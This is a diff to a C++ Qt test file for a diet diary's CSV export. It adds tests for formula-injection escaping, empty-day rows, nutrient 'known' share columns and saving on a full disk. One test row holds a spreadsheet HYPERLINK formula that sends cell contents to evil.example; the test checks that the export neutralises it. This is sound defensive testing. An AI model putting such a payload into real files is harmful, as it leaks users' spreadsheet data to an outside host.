@@ -8,6 +8,8 @@
 #include "model/Preferences.h"
 #include "model/StoreReader.h"
 
+#include "FullDisk.h"
+
 #include <QBuffer>
 #include <QCborArray>
 #include <QDir>
@@ -16,7 +18,9 @@
 #include <QTest>
 
 #include <bit>
+#include <cerrno>
 #include <charconv>
+#include <cstring>
 #include <limits>
 
 namespace {
@@ -131,7 +135,10 @@ private slots:
     void entries();
     void totals();
     void weightAndNote();
+    void knownShares();
     void saveIsWholeOrNothing();
+    void saveOnAFullDisk_data();
+    void saveOnAFullDisk();
     void oneEntryPoint();
 };
 
@@ -171,6 +178,15 @@ void TestCsvExport::fields_data()
     QTest::addRow("carriage return") << u"a\rb"_qs << QByteArray("\"a\rb\"");
     QTest::addRow("UTF-8") << u"Cr\u00E8me"_qs << QByteArray("Cr\xC3\xA8me");
     QTest::addRow("empty") << QString() << QByteArray();
+    // What a spreadsheet would run as a formula stays text.
+    QTest::addRow("formula") << u"=HYPERLINK(\"http://evil.example/?x=\"&A1,\"click\")"_qs
+                             << QByteArray("\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"click\"\")\"");
+    QTest::addRow("plus") << u"+1+2"_qs << QByteArray("'+1+2");
+    QTest::addRow("minus") << u"-2+3"_qs << QByteArray("'-2+3");
+    QTest::addRow("at") << u"@SUM(A1)"_qs << QByteArray("'@SUM(A1)");
+    QTest::addRow("tab first") << u"\t=1"_qs << QByteArray("'\t=1");
+    QTest::addRow("carriage return first") << u"\r=1"_qs << QByteArray("\"'\r=1\"");
+    QTest::addRow("sign inside") << u"Tea - green"_qs << QByteArray("Tea - green");
 }
 
 void TestCsvExport::fields()
@@ -261,9 +277,16 @@ void TestCsvExport::totals()
     History history(fixtures());
     const QList<DayValue> days = mixedDays();
     bool ok = false;
-    const QList<QStringList> rows = parse(CsvExport::csv(CsvExport::Kind::Totals, days, history), &ok);
+    // The empty record (the day was only looked at) is no logged day: no row, unless asked for.
+    const QList<QStringList> logged = parse(CsvExport::csv(CsvExport::Kind::Totals, days, history), &ok);
     QVERIFY(ok);
-    // The empty record is a day with a record: a row of zeros.
+    QCOMPARE(logged.size(), 2);
+    QCOMPARE(logged[1][0], u"2024-03-01"_qs);
+    CsvExport::Options everyRecord;
+    everyRecord.includeEmpty = true;
+    const QList<QStringList> rows = parse(CsvExport::csv(CsvExport::Kind::Totals, days, history, {}, everyRecord), &ok);
+    QVERIFY(ok);
+    // Then it is a row of zeros.
     QCOMPARE(rows.size(), 3);
     QCOMPARE(rows[1].size(), 2 + NutrientTable::count + 2);
     QCOMPARE(rows[2].size(), 2 + NutrientTable::count + 2);
@@ -309,11 +332,12 @@ void TestCsvExport::weightAndNote()
     bool ok = false;
     const QList<QStringList> rows = parse(DiaryExport::bytes(DiaryExport::Kind::Totals, values, history), &ok);
     QVERIFY(ok);
-    QCOMPARE(rows.size(), 1 + 5);
+    // 2 March is an empty record with neither a weight nor a note: a day only looked at, left out.
+    QCOMPARE(rows.size(), 1 + 4);
     const QList<QStringList> expected {
         { u"2024-03-01"_qs, u"5"_qs, u"weighed"_qs, note },
-        { u"2024-03-02"_qs, u"0"_qs, QString(), QString() },
-        { u"2024-03-03"_qs, u"0"_qs, QString(), u"=1+1 ate out"_qs },
+        // A note is text like a food's name: one that looks like a formula is quoted.
+        { u"2024-03-03"_qs, u"0"_qs, QString(), u"'=1+1 ate out"_qs },
         { u"2024-03-04"_qs, u"0"_qs, u"weighed"_qs, QString() },
         { u"2024-03-05"_qs, u"5"_qs, QString(), QString() },
     };
@@ -327,7 +351,7 @@ void TestCsvExport::weightAndNote()
         else
             compareBits(row.at(row.size() - 2), r == 0 ? 71.4f : 157 * float(0.45359237));
     }
-    QCOMPARE(rows[1].at(2), rows[5].at(2));
+    QCOMPARE(rows[1].at(2), rows[4].at(2));
 
     // The entries know nothing of them.
     QList<DayValue> logOnly = values;
@@ -339,6 +363,43 @@ void TestCsvExport::weightAndNote()
     QCOMPARE(logOnly.size(), 3);
     QCOMPARE(DiaryExport::bytes(DiaryExport::Kind::Entries, values, history),
         DiaryExport::bytes(DiaryExport::Kind::Entries, logOnly, history));
+}
+
+// After the 61 nutrients, the share of the day's grams whose food data has a value for each. By hand: 150 g of
+// apple, 42 g of bread, 40 g of rye bread, 33.3 g of egg and the food without data, which weighs nothing.
+void TestCsvExport::knownShares()
+{
+    History history(fixtures());
+    CsvExport::Options options;
+    options.known = true;
+    options.includeEmpty = true;
+    const QByteArray csv = CsvExport::csv(CsvExport::Kind::Totals, mixedDays(), history, {}, options);
+    bool ok = false;
+    const QList<QStringList> rows = parse(csv, &ok);
+    QVERIFY(ok);
+    QCOMPARE(rows.size(), 3);
+    const QStringList &head = rows[0];
+    // The shares come after the nutrients and before the weight and the note.
+    QCOMPARE(head.size(), 2 + 2 * NutrientTable::count + 2);
+    QCOMPARE(head[2 + NutrientTable::count], u"Energy known (%)"_qs);
+    QCOMPARE(head.last(2), QStringList({ u"Weight (kg)"_qs, u"Note"_qs }));
+    QVERIFY(csv.startsWith(CsvExport::header(CsvExport::Kind::Totals).chopped(qsizetype(sizeof(",Weight (kg),Note\n") - 1))
+        + ",Energy known (%),"));
+    QVERIFY(head.contains(u"B5 (Pantothenic Acid) known (%)"_qs));
+    const auto known = [&](int row, const char *name) {
+        const int column = int(head.indexOf(QString::fromLatin1(name) + u" known (%)"_qs));
+        return rows[row].value(column);
+    };
+    const double grams = 150.0 + 42.0 + 40.0 + double(33.3f);
+    compareBits(known(1, "Vitamin C"), float(100.0 * (1.0 - (42.0 + double(33.3f)) / grams)));
+    compareBits(known(1, "Fiber"), float(100.0 * (1.0 - (150.0 + 42.0 + double(33.3f)) / grams)));
+    QCOMPARE(known(1, "Energy"), u"100"_qs);
+    QCOMPARE(known(1, "Calcium"), u"0"_qs);
+    // A day without entries has nothing unknown.
+    QCOMPARE(known(2, "Calcium"), u"100"_qs);
+    QCOMPARE(rows[2].size(), head.size());
+    // The entries file has no such columns.
+    QVERIFY(!CsvExport::header(CsvExport::Kind::Entries, options).contains("known"));
 }
 
 void TestCsvExport::saveIsWholeOrNothing()
@@ -359,6 +420,34 @@ void TestCsvExport::saveIsWholeOrNothing()
     QVERIFY(!CsvExport::save(dir.path(), "x", &error));
     QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
         QStringList { u"diary.csv"_qs });
+}
+
+void TestCsvExport::saveOnAFullDisk_data()
+{
+    QTest::addColumn<qsizetype>("size");
+    // Under the file's 16 KiB buffer, whose flush would fail unseen, and over it.
+    QTest::addRow("small") << qsizetype(4117);
+    QTest::addRow("large") << qsizetype(200000);
+}
+
+void TestCsvExport::saveOnAFullDisk()
+{
+    QFETCH(qsizetype, size);
+    QTemporaryDir dir;
+    const QString path = dir.filePath(u"diary.csv"_qs);
+    QString error;
+    QVERIFY(CsvExport::save(path, "an older export\n", &error));
+
+    FullDisk full;
+    const bool saved = CsvExport::save(path, QByteArray(size, 'x'), &error);
+    full.lift();
+    QVERIFY(!saved);
+    QVERIFY2(error.contains(QString::fromLocal8Bit(std::strerror(EFBIG))), qPrintable(error));
+    QVERIFY(error.contains(path));
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    QCOMPARE(file.readAll(), QByteArray("an older export\n"));
+    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList { u"diary.csv"_qs });
 }
 
 // Both callers choose among the same kinds, and get the same bytes to a device as to a file.
